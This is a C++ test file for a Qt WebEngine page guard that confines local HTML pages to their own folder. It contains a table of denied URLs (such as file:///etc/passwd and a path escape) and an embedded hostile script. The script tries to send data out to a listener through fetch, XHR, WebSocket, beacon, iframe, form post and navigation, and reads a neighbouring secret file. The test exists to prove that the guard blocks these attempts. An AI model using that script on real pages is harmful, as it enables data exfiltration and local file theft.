// The page guard on its own: which addresses a page may load, and a guarded page whose scripts are let run
// (the worst case) reaching neither a listener on this machine nor a file beside its folder.
#include "platform/ui/browser_guard.h"

#include "platform/testing/loopback_listener.h"
#include "platform/testing/test_files.h"
#include "platform/testing/wait_until.h"

#include <QApplication>
#include <QDir>
#include <QTest>
#include <QWebEngineProfile>
#include <QtWebEngineQuick/qtwebenginequickglobal.h>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <QWebEngineView>
#include <filesystem>
#include <memory>
#include <optional>

#include <gtest/gtest.h>

namespace tsr {
namespace {

namespace fs = std::filesystem;
using testing_files::TempFolder;
using testing_files::writeAll;
using testing_net::LoopbackListener;
using testing_wait::waitUntil;

QString canonicalOf(const fs::path& p) { return QFileInfo(QString::fromStdString(p.string())).canonicalFilePath(); }
QUrl fileUrl(const fs::path& p) { return QUrl::fromLocalFile(QString::fromStdString(p.string())); }

// A page folder "page" with a file, a sub-folder and a link out, and beside it a folder "page2" and a file.
class PageFolder : public ::testing::Test {
protected:
    void SetUp() override
    {
        fs::create_directories(tmp / "page" / "media");
        fs::create_directories(tmp / "page2");
        writeAll(tmp / "page" / "sh.html", "<html><body>page</body></html>");
        writeAll(tmp / "page" / "media" / "a.png", "png");
        writeAll(tmp / "page2" / "b.html", "beside");
        writeAll(tmp / "secret.txt", "SECRET-MARKER");
        fs::create_symlink(tmp / "secret.txt", tmp / "page" / "link.txt");
        folder = canonicalOf(tmp / "page");
    }
    TempFolder tmp{"guard"};
    QString folder;
};

TEST_F(PageFolder, OnlyDataAndFilesInsideThePageFolderMayLoad)
{
    const QString dir = QUrl::fromLocalFile(folder).toString();
    struct Case { QString url; bool may; };
    const Case cases[] = {
        {dir + "/sh.html", true},
        {dir + "/media/a.png", true},
        {"data:image/png;base64,iVBORw0KGgo=", true},
        {"data:text/html,<p>x</p>", true},
        {dir + "/../secret.txt", false},
        {dir + "/link.txt", false},             // a link inside that points out
        {dir + "2/b.html", false},              // a folder whose name begins with the page folder's
        {dir + "/missing.png", false},
        {dir, false},                           // the folder itself: a listing
        {"file:///etc/passwd", false},
        {"file://otherhost" + folder + "/sh.html", false},
        {"http://127.0.0.1:9/x", false},
        {"https://example.org/", false},
        {"ws://127.0.0.1:9/x", false},
        {"wss://example.org/x", false},
        {"ftp://example.org/x", false},
        {"blob:file:///0b1c2d3e-0000-0000-0000-000000000000", false},
        {"filesystem:file:///temporary/x", false},
        {"qrc:/x.html", false},
        {"javascript:alert(1)", false},
        {"about:blank", false},
    };
    for (const Case& c : cases) EXPECT_EQ(mayLoad(QUrl(c.url), folder), c.may) << c.url.toStdString();
    EXPECT_FALSE(mayLoad(QUrl(dir + "/sh.html"), QString())) << "no page asked for: nothing loads";
}

TEST_F(PageFolder, ThePageFolderOfAFileAndOfAFolderAddress)
{
    EXPECT_EQ(pageFolderOf(fileUrl(tmp / "page" / "sh.html")), folder);
    EXPECT_EQ(pageFolderOf(QUrl::fromLocalFile(folder + "/")), folder);
    EXPECT_EQ(pageFolderOf(fileUrl(tmp / "page" / "media" / ".." / "sh.html")), folder);
    EXPECT_TRUE(pageFolderOf(QUrl("http://127.0.0.1/")).isEmpty());
}

// Every way a script could send something out or read a file beside the folder, and report it in the body; once
// the last of them has been tried, the page says "all-tried".
QString hostileScriptPage(const QString& hostPort, const QString& secret)
{
    return QStringLiteral(R"(<html><body><p>shown</p><form id="f" method="post" action="http://%1/post">
<input name="d" value="x"></form><script>
const out = (t) => document.body.insertAdjacentHTML('beforeend', '<p>' + t + '</p>');
fetch('http://%1/fetch').then(() => out('fetch-http-ok'), () => {});
const x = new XMLHttpRequest(); x.open('GET', 'http://%1/xhr'); x.send();
try { new WebSocket('ws://%1/ws'); } catch (e) {}
try { new EventSource('http://%1/events'); } catch (e) {}
try { navigator.sendBeacon('http://%1/beacon', 'd'); } catch (e) {}
const img = new Image(); img.src = 'http://%1/img';
const fr = document.createElement('iframe'); fr.src = 'http://%1/frame'; document.body.appendChild(fr);
fetch('%2').then(r => r.text()).then(t => out(t), () => {});
const y = new XMLHttpRequest(); y.open('GET', '%2');
y.onload = () => out(y.responseText); try { y.send(); } catch (e) {}
window.open('http://%1/popup');
window.open('sh.html', '_blank');
setTimeout(() => document.getElementById('f').submit(), 300);
setTimeout(() => { location.href = 'http://%1/away'; }, 600);
setTimeout(() => out('all-tried'), 900);
</script></body></html>)")
        .arg(hostPort, secret);
}

TEST_F(PageFolder, AGuardedPageWithScriptsOnReachesNothingOutsideItsFolder)
{
    QtWebEngineQuick::initialize();  // as the browser module does before its first page
    const QString secret = QUrl::fromLocalFile(canonicalOf(tmp / "secret.txt")).toString();

    // The same page in a view without the guard does reach its listener: the attack is real.
    {
        LoopbackListener control;
        ASSERT_TRUE(control.listening());
        writeAll(tmp / "page" / "control.html", hostileScriptPage(control.hostPort(), secret).toStdString());
        QWebEngineView plain;
        for (auto a : {QWebEngineSettings::LocalContentCanAccessRemoteUrls, QWebEngineSettings::LocalContentCanAccessFileUrls})
            plain.settings()->setAttribute(a, true);
        plain.show();
        plain.load(fileUrl(tmp / "page" / "control.html"));
        EXPECT_TRUE(waitUntil([&] { return control.requests().join(' ').contains("/away"); }, 15000));
        for (const char* path : {"/fetch", "/ws", "/img", "/frame", "/post"})
            EXPECT_TRUE(control.requests().join(' ').contains(path)) << path << " in the control run";
        std::optional<QString> body;
        plain.page()->runJavaScript("document.body ? document.body.innerText : ''", [&](const QVariant& v) { body = v.toString(); });
        waitUntil([&] { return body.has_value(); }, 5000);
        EXPECT_TRUE(body.value_or("").contains("SECRET-MARKER")) << "control run";
    }

    // The guarded page has a listener of its own, which nothing of the control run can reach.
    LoopbackListener listener;
    ASSERT_TRUE(listener.listening());
    writeAll(tmp / "page" / "hostile.html", hostileScriptPage(listener.hostPort(), secret).toStdString());
    auto* interceptor = new PageFolderInterceptor;
    std::unique_ptr<QWebEngineProfile> profile(makeGuardedProfile(interceptor, nullptr));
    interceptor->setParent(profile.get());
    auto view = std::make_unique<QWebEngineView>();
    auto* page = new GuardedPage(profile.get(), interceptor, view.get());
    // The worst case: scripts run and the engine's own rules for local pages are lifted, so that only the
    // interceptor and the page's navigation and window rules stand.
    for (auto a : {QWebEngineSettings::JavascriptEnabled, QWebEngineSettings::JavascriptCanOpenWindows,
                   QWebEngineSettings::LocalContentCanAccessRemoteUrls, QWebEngineSettings::LocalContentCanAccessFileUrls})
        page->settings()->setAttribute(a, true);
    view->setPage(page);
    view->show();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);  // what is left of the control run
    const auto windows = QApplication::topLevelWidgets().size();
    bool finished = false;
    QObject::connect(page, &QWebEnginePage::loadFinished, page, [&] { finished = true; });
    page->show(fileUrl(tmp / "page" / "hostile.html"));
    ASSERT_TRUE(waitUntil([&] { return finished; }, 15000));
    // The page's last timer, after the form post and the navigation away, says it has tried everything.
    std::optional<QString> body;
    ASSERT_TRUE(waitUntil([&] {
        body.reset();
        page->runJavaScript("document.body.innerText", QWebEngineScript::ApplicationWorld,
                            [&](const QVariant& v) { body = v.toString(); });
        return waitUntil([&] { return body.has_value(); }, 5000) && body->contains("all-tried");
    }, 15000)) << body.value_or("").toStdString();

    EXPECT_EQ(listener.connections(), 0) << listener.requests().join(' ').toStdString();
    EXPECT_TRUE(body->contains("shown"));
    EXPECT_FALSE(body->contains("SECRET-MARKER"));
    EXPECT_FALSE(body->contains("fetch-http-ok"));
    EXPECT_EQ(QApplication::topLevelWidgets().size(), windows) << "no pop-up window";
    EXPECT_EQ(page->url(), fileUrl(tmp / "page" / "hostile.html")) << "the navigation away is refused";
    view.reset();
}

} // namespace
} // namespace tsr
